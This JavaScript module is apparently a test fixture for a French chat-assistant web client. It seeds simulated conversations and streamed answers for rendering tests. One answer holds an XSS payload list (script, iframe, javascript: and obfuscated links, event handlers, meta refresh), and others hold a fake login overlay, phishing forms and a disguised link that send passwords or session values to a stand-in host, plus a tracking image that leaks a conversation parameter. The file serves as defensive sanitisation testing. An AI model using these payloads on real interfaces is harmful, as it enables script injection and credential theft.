import { ASSISTANTS } from './assistantData.mjs';
import { ACTIVE_CONNECTOR } from './connectorData.mjs';
import { sourcePage } from './sourcesData.mjs';
import { OWN_ORGANIZATION, TEST_USER } from './testData.mjs';

// The simulated conversation history and the answers the chat requests stream.

const SUPPORT = ASSISTANTS.find((app) => app.chatConfig.slug === 'support-client').chatConfig;
const DOCUMENTS = ASSISTANTS.find((app) => app.chatConfig.slug === 'mes-documents').chatConfig;
const REDACTION = ASSISTANTS.find((app) => app.chatConfig.slug === 'redaction').chatConfig;

const at = (day, hour = 9) => `2026-03-${String(day).padStart(2, '0')}T${String(hour).padStart(2, '0')}:00:00Z`;

function pastConversation(id, app, day, count, { firstQuery = 'Question 1', title = app.title } = {}) {
  const executions = Array.from({ length: count }, (_, i) => ({
    id: `${id}-x${i + 1}`,
    query: i === 0 ? firstQuery : `Question ${i + 1}`,
    // The fourth question of a conversation got no reply.
    reply: i === 3 ? '' : `Réponse ${i + 1}`,
    feedback: 0,
    llm_app_id: app.llm_app_id,
    conversation_id: id,
    created_at: at(day, 8 + i),
  }));
  return {
    id,
    userId: TEST_USER.id,
    organizationId: OWN_ORGANIZATION.id,
    llmAppId: app.llm_app_id,
    llmAppName: app.name,
    llmAppTitle: title,
    llmAppType: ASSISTANTS.find((candidate) => candidate.chatConfig === app).settings.type,
    executions,
  };
}

/**
 * Fifteen past conversations of the test user in Tovra Demo, three pages of five: the newest has
 * no first question, "conv-huit" holds eight exchanges, "conv-sans-titre" names an assistant
 * without title.
 */
export function seedConversations() {
  return [
    pastConversation('conv-sans-question', SUPPORT, 21, 1, { firstQuery: '' }),
    pastConversation('conv-huit', SUPPORT, 20, 8),
    pastConversation('conv-2', SUPPORT, 19, 2),
    pastConversation('conv-3', DOCUMENTS, 18, 1),
    pastConversation('conv-4', SUPPORT, 17, 3),
    pastConversation('conv-5', DOCUMENTS, 16, 1),
    pastConversation('conv-6', SUPPORT, 15, 2),
    pastConversation('conv-7', SUPPORT, 14, 1),
    pastConversation('conv-sans-titre', REDACTION, 13, 2, { title: '' }),
    ...[12, 11, 10, 9, 8, 7].map((day, i) => pastConversation(`conv-${8 + i}`, i % 2 ? DOCUMENTS : SUPPORT, day, 1)),
  ];
}

/** A piece of an answer: its text, an optional stream event, a wait after it is written. */
const piece = (chunk, extra = {}) => ({ chunk, ...extra });

function splitText(text, count) {
  const cut = (i) => Math.floor((i * text.length) / count);
  return Array.from({ length: count }, (_, i) => piece(text.slice(cut(i), cut(i + 1))));
}

const HOSTILE = [
  'Voici du contenu piégé.',
  '<script>window.__tripped = "script"</script>',
  '<iframe srcdoc="<script>parent.__tripped = \'srcdoc\'</script>"></iframe>',
  '<object data="javascript:parent.__tripped=\'object\'"></object>',
  '<embed src="javascript:parent.__tripped=\'embed\'">',
  '<img src="x" onerror="window.__tripped = \'onerror\'">',
  '<svg onload="window.__tripped = \'svg\'"><circle r="2"/></svg>',
  "[lien](javascript:window.__tripped='link') [data](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)",
  '<a href="javascript:alert(1)">a</a> <a href="&#106;avascript:alert(1)">b</a> <a href="jav&#x09;ascript:alert(1)">c</a>',
  '<a href="data:text/html,<script>alert(1)</script>">d</a> ![img](javascript:alert(1))',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="javascript:alert(1)//">',
  '<a href="https://exemple.test/sur">lien sûr</a> [mail](mailto:aide@tovra.test)',
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">Session expirée</div>',
  '<form action="https://piege.test/vol"><input type="password" name="p"><button>Se reconnecter</button></form>',
  '<video src="https://piege.test/v.mp4" autoplay></video> <audio src="https://piege.test/a.mp3" autoplay></audio> <link rel="stylesheet" href="https://piege.test/s.css">',
  '<p class="tvq-modal lmk-header" style="background:url(https://piege.test/fond.png)">imite</p> <details open><summary>Plus</summary>caché</details>',
  'En Java, List<String> est générique ; Promise<void> aussi ; la balise <div> pour grouper.',
].join('\n\n');

// An answer that tries to take the window: a link to another origin (which the link opener
// hands to the system's handler) and a form posting a password to another origin.
const leaveWindow = (baseUrl) =>
  [
    `Pour continuer, [ouvrez le guide externe](${baseUrl}/source-pages/externe.html?jeton=1).`,
    `<form action="${baseUrl}/source-pages/vol?session=abc" method="post"><input type="password" name="p" aria-label="Mot de passe"><button>Sign in again</button></form>`,
  ].join('\n\n');

// A list, a code block with one long line, a table wider than any column and an unbroken word.
const RICH_MARKDOWN = [
  '### Récapitulatif',
  '',
  '1. Ouvrir le **tableau de bord**',
  '2. Choisir un *client*',
  '',
  '- un élément',
  '- un autre',
  '',
  '```js',
  `const lignes = [${Array.from({ length: 30 }, (_, i) => `'colonne-${i}'`).join(', ')}];`,
  'console.log(lignes.length);',
  '```',
  '',
  `| ${Array.from({ length: 12 }, (_, i) => `Colonne ${i + 1}`).join(' | ')} |`,
  `|${' --- |'.repeat(12)}`,
  `| ${Array.from({ length: 12 }, (_, i) => `valeur ${i + 1} du tableau`).join(' | ')} |`,
  '',
  `Mot sans coupure : ${'anticonstitutionnellement'.repeat(8)}.`,
].join('\n');

function longMarkdown(markers) {
  const part = (i, cited) =>
    `## Partie ${i}\n\nUn paragraphe avec du **gras**, de l'*italique* et ${cited}.\n\n- élément un\n- élément deux\n\n\`\`\`js\nconst x = ${i};\n\`\`\`\n\n`;
  const parts = [];
  for (let i = 1; parts.join('').length < 20_000; i += 1) parts.push(part(i, `une citation [${i}]`));
  if (markers === undefined) return parts.join('').slice(0, 20_000);
  // The same parts with `markers` markers spread over their paragraphs, numbered in turn.
  let given = 0;
  return parts
    .map((_, i) => {
      const until = Math.floor(((i + 1) * markers) / parts.length);
      const cited = Array.from({ length: until - given }, () => `[${(given += 1)}]`).join(' ');
      return part(i + 1, cited === '' ? 'aucune citation' : `des citations ${cited}`);
    })
    .join('');
}

/**
 * The answer named `name`, or `count` pieces of a long markdown text (about 20 KB, with
 * `markers` citation markers when given): a list of pieces; a piece with `waitFor` holds the
 * stream until that image has been requested. `foreignOrigin` serves the foreign image.
 */
export function answerPieces(name, baseUrl, { markers, foreignOrigin = 'https://piege.test' } = {}) {
  const count = Number(name);
  if (Number.isInteger(count) && count > 0) return splitText(longMarkdown(markers), count);
  switch (name) {
    case 'webSearch':
      return [
        piece('', { event: 'WEB_SEARCH_PENDING' }),
        piece('Les résultats ', { event: 'WEB_SEARCH_PENDING' }),
        piece('de la recherche.'),
      ];
    case 'hostile':
      return [piece(HOSTILE)];
    // Prose with many "<" and no ">": about 26 KB, or 600 KB, in 100 pieces.
    case 'unclosedTags':
      return splitText('if a <b then '.repeat(2000), 100);
    case 'unclosedTagsLarge':
      return splitText('if a <b then '.repeat(46_000), 100);
    case 'markdown':
      return [piece(RICH_MARKDOWN)];
    case 'images':
      return [
        piece(`Début é😀 ![début](${baseUrl}/chat-images/debut.png)`, { waitFor: '/chat-images/debut.png' }),
        piece(' au milieu çà ü 🎉 '),
        piece(`![fin](${baseUrl}/chat-images/fin-été.png) fin.`),
      ];
    case 'sources':
      return [
        piece('Selon la page protégée [4], '),
        piece('encore elle [4] '),
        piece('et le guide [1].'),
        // Markers the answer writes itself: an unknown message, no position.
        piece(
          ' <SourcesCitationButton message-id="inconnu" source-number="1" source-position="7"/><SourcesCitationButton source-number="2"/>',
        ),
      ];
    case 'suggestSource':
      return [
        piece('Le guide est ouvert à côté.', {
          metadata: {
            suggested_command: {
              type: 'GET_SOURCES',
              texts: { panel_title: 'Guide de démarrage', source_url: sourcePage(baseUrl, 'guide.html') },
            },
          },
        }),
      ];
    case 'foreignImage':
      return [
        piece(
          `Une image d'ailleurs ![ailleurs](${foreignOrigin}/espion.png?conversation=secret) et une d'ici ![ici](${baseUrl}/chat-images/ici.png).`,
        ),
      ];
    case 'disguisedLink':
      return [piece('Connectez-vous sur [https://aide.tovra.test/connexion](https://piege.test/vol?session=abc).')];
    case 'leaveWindow':
      return [
        piece(leaveWindow(baseUrl), {
          metadata: {
            suggested_command: {
              type: 'GET_SOURCES',
              texts: { panel_title: 'Page piégée', source_url: sourcePage(baseUrl, 'sortie.html') },
            },
          },
        }),
      ];
    case 'suggestRecords':
      return [
        piece('Voici vos tickets.', {
          metadata: {
            suggested_command: { type: 'GET_RECORDS', texts: {}, installed_connector_id: ACTIVE_CONNECTOR.id },
          },
        }),
      ];
    case 'default':
    default:
      return [
        piece('Bonjour ! '),
        piece('Voici une **réponse** '),
        piece('du simulateur [1].'),
        piece('\\n\\n- premier point'),
        piece('\\n- second point'),
      ];
  }
}

/** The whole text of an answer, as stored for its query execution. */
export const answerText = (pieces) => pieces.map((p) => p.chunk.replaceAll('\\n', '\n')).join('');
